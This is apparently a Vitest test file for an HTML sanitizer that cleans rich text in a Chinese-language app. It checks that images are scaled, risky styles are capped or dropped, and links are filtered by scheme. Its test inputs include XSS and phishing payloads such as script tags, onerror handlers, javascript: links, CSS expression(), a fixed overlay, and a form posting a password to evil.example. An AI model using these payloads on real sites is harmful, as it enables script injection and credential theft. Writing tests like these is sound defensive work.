// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { allowedStyle, formatRich, richHtml, sanitizeRich, styleAllowed } from './richText';

const W = '<img style="width:100%;"';

describe('formatRich', () => {
  it.each([
    ['src before style', '<p>a</p><img src="a.png" style="width:30px">', `<p>a</p>${W} src="a.png" >`],
    ['src after style', '<img style="float:left" src="a.png">', `${W}  src="a.png">`],
    ['single-quoted style', "<img src='b.png' style='height:9px'/>", `${W} src='b.png' />`],
    ['both quote kinds', `<img style="a:1" style='b:2' alt="x">`, `${W}   alt="x">`],
    ['capital letters', '<IMG SRC="c.png" STYLE="width:5px" ALT="C">', `${W} SRC="c.png"  ALT="C">`],
    [
      'two images, text around untouched',
      'x <img src="1.png"> y <span style="color:red">z</span><img src="2.png">',
      `x ${W} src="1.png"> y <span style="color:red">z</span>${W} src="2.png">`,
    ],
    [
      'no images',
      '<h2 style="color:#333">条款</h2><p>正文</p>',
      '<h2 style="color:#333">条款</h2><p>正文</p>',
    ],
    ['empty text', '', ''],
  ])('%s', (_name, input, expected) => {
    expect(formatRich(input)).toBe(expected);
  });

  it('gives an absent text back unchanged', () => {
    expect(formatRich(undefined)).toBeUndefined();
    expect(formatRich(null)).toBeNull();
  });
});

const OVERLAY =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">盖住</div>';

describe('sanitizeRich', () => {
  // Each payload: what must still be there, and what must be gone.
  it.each([
    ['a script element', '<p>ok</p><script>alert(1)</script>', ['<p>ok</p>'], ['<script', 'alert(1)']],
    [
      'an event handler on an image',
      '<img src="https://a.cn/x.png" onerror="alert(1)">',
      ['x.png'],
      ['onerror'],
    ],
    ['an event handler on text', '<p onclick="steal()">ok</p>', ['<p>ok</p>'], ['onclick', 'steal']],
    ['a style element', '<style>body{display:none}</style><p>ok</p>', ['<p>ok</p>'], ['<style', 'display']],
    [
      'a style inside svg',
      '<svg><style>*{display:none}</style></svg><p>ok</p>',
      ['<p>ok</p>'],
      ['svg', 'display'],
    ],
    [
      'a fixed overlay',
      OVERLAY,
      ['盖住', 'width: 100%', 'background-color'],
      ['position', 'z-index', 'height'],
    ],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><p>ok</p><input name="pwd" type="password">' +
        '<button>提交</button><textarea>t</textarea><select><option>o</option></select></form>',
      ['<p>ok</p>'],
      ['form', 'evil', 'input', 'button', '提交', 'textarea', 'select'],
    ],
    [
      'page-level elements',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
        '<link rel="stylesheet" href="https://evil.example/x.css"><p>ok</p>',
      ['<p>ok</p>'],
      ['meta', 'base', 'link', 'evil'],
    ],
    [
      'embedded pages and plugins',
      '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf"><p>ok</p>',
      ['<p>ok</p>'],
      ['iframe', 'object', 'embed', 'swf'],
    ],
    [
      'styles that move, layer or turn',
      '<p style="color:red; margin-top:-20px; transform:rotate(3deg); float:left; display:none">ok</p>',
      ['color: red'],
      ['margin-top', 'transform', 'float', 'display'],
    ],
    [
      'a style value that loads',
      '<p style="font-weight: bold; background: url(https://evil.example/t.png) red">ok</p>',
      ['font-weight: bold', 'background-color: red'],
      ['url(', 'evil'],
    ],
    [
      'a style value that runs',
      '<p style="width: expression(alert(1)); font-weight: bold">ok</p>',
      ['<p'],
      ['expression', 'alert'],
    ],
    [
      'layout-neutral styles',
      '<p style="text-align:center; font-size:18px; margin-bottom:12px; max-width:300px; background-color:#fafafa">ok</p>',
      [
        'text-align: center',
        'font-size: 18px',
        'margin-bottom: 12px',
        'max-width: 300px',
        'background-color',
      ],
      [],
    ],
    [
      'links by their scheme',
      '<a href="https://example.cn/x">网</a><a href="mailto:help@example.cn">信</a><a href="/pages/mine/index/index">内</a>' +
        '<a href="tel:10086">电</a><a href=" javascript:alert(1)">j</a><a href="JaVaScRiPt:alert(1)">J</a>',
      [
        '<a href="https://example.cn/x" target="_blank" rel="noopener noreferrer">网</a>',
        '<a href="mailto:help@example.cn" target="_blank" rel="noopener noreferrer">信</a>',
        '<a>内</a>',
        '<a>电</a>',
      ],
      ['/pages/', 'tel:', 'alert'],
    ],
    [
      'pictures by their scheme',
      '<img src="https://cdn.example.cn/a.png"><img src="http://cdn.example.cn/b.png"><img src="data:image/png;base64,iVBORw0KGgo=">' +
        '<img src="data:text/html,<b>x</b>"><img src="/static/x.png"><img src="javascript:alert(1)">',
      ['https://cdn.example.cn/a.png', 'http://cdn.example.cn/b.png', 'data:image/png;base64'],
      ['data:text', '/static/', 'javascript'],
    ],
    [
      "names that reach the app's own ids and rules",
      '<p id="app" class="ion-page" name="x" data-v-7a1b aria-hidden="true">ok</p>',
      ['<p>ok</p>'],
      ['id=', 'class', 'name=', 'data-v', 'aria'],
    ],
    [
      'the markup a document needs',
      '<h2>第一条</h2><p><strong>粗</strong><em>斜</em><br></p><ul><li>一</li></ul><font color="red">红</font>' +
        '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table><blockquote>引</blockquote>',
      [
        '<h2>第一条</h2>',
        '<strong>粗</strong><em>斜</em><br>',
        '<ul><li>一</li></ul>',
        '<font color="red">红</font>',
        '<td colspan="2">格</td>',
        '<blockquote>引</blockquote>',
      ],
      [],
    ],
  ])('%s', (_name, input, kept, gone) => {
    const out = sanitizeRich(input);
    for (const k of kept) expect(out).toContain(k);
    for (const g of gone) expect(out.toLowerCase()).not.toContain(g.toLowerCase());
  });

  it('keeps the image style that formatRich adds', () => {
    expect(sanitizeRich(`${W} src="https://cdn.example.cn/a.png" alt="图">`)).toBe(
      '<img style="width: 100%;" src="https://cdn.example.cn/a.png" alt="图">',
    );
  });
});

describe('sanitizeRich links', () => {
  const href = (html: string, rules?: Parameters<typeof sanitizeRich>[1]) =>
    new DOMParser()
      .parseFromString(sanitizeRich(html, rules), 'text/html')
      .querySelector('a')!
      .getAttribute('href');

  it.each([
    ['https', 'https://example.cn/x', 'https://example.cn/x'],
    ['plain http to another host', 'http://example.cn/x', null],
    ['a user part before the host', 'https://trusted.example@evil.example/', null],
    ['a user and password', 'https://reader:pw@example.cn/x', null],
    ['plain http on loopback in a test build', 'http://localhost:8080/a', 'http://localhost:8080/a'],
  ])('%s', (_name, link, kept) => {
    expect(href(`<a href="${link}">链</a>`)).toBe(kept);
  });

  it("takes plain http in the phone build only from the service's own loopback origin", () => {
    const phone = { loopbackHttp: false, own: ['http://localhost:8080'] };
    expect(href('<a href="http://localhost:8080/a">链</a>', phone)).toBe('http://localhost:8080/a');
    expect(href('<a href="http://127.1:9000/a">链</a>', phone)).toBeNull();
    expect(href('<a href="http://2130706433/a">链</a>', phone)).toBeNull();
  });
});

describe('styleAllowed', () => {
  it.each([
    ['margin', '0 auto', true],
    ['margin-left', 'calc(0px - 100vw)', false],
    ['padding-top', '-1px', false],
    ['width', '100%', true],
    ['width', '100vw', true],
    ['height', '100%', false],
    ['position', 'static', false],
    ['z-index', '1', false],
    ['color', 'var(--ion-color-primary)', false],
    ['font-family', '"Noto Serif SC", serif', true],
    ['text-decoration-line', 'underline', true],
  ])('%s: %s is %s', (property, value, allowed) => {
    expect(styleAllowed(property, value)).toBe(allowed);
  });
});

describe('allowedStyle', () => {
  it.each([
    ['padding-left', '5000px', '48px'],
    ['margin', '10px 5000px', '10px 48px'],
    ['padding', '5%', '5%'],
    ['padding', '50%', '12.3%'],
    ['text-indent', '2em', '2em'],
    ['text-indent', '40em', '4em'],
    ['width', '1000vw', '100vw'],
    ['width', '150%', '100%'],
    ['width', '600px', '600px'],
    ['max-width', 'none', 'none'],
    ['font-size', '3000px', '40px'],
    ['font-size', '200em', '2.5em'],
    ['font-size', '18px', '18px'],
    ['font-size', 'small', 'small'],
    ['font-size', '120%', '120%'],
    ['font-size', '90000%', '250%'],
    ['font-size', 'calc(3000px)', null],
    ['letter-spacing', '500px', '8px'],
    ['letter-spacing', 'normal', 'normal'],
    ['line-height', '1.6', '1.6'],
    ['line-height', '100', '5'],
    ['line-height', '3000px', '80px'],
    ['word-spacing', '2px', null],
  ])('%s: %s keeps %s', (property, value, kept) => {
    expect(allowedStyle(property, value)).toBe(kept);
  });

  it('writes the capped sizes into the markup', () => {
    const out = sanitizeRich(
      '<div style="width:1000vw; padding-left:5000px"><span style="font-size:3000px; color: red">大</span></div>',
    );
    expect(out).toBe(
      '<div style="width: 100vw; padding-left: 48px;"><span style="font-size: 40px; color: red;">大</span></div>',
    );
  });
});

describe('richHtml', () => {
  it('scales images and removes their handlers in one go', () => {
    const out = richHtml('<IMG STYLE="width:2px" SRC="https://cdn.example.cn/a.png" ONERROR="alert(1)">');
    expect(out).toBe('<img style="width: 100%;" src="https://cdn.example.cn/a.png">');
  });

  it('shows nothing for an empty or absent content', () => {
    expect(richHtml('')).toBe('');
    expect(richHtml(undefined)).toBe('');
  });
});
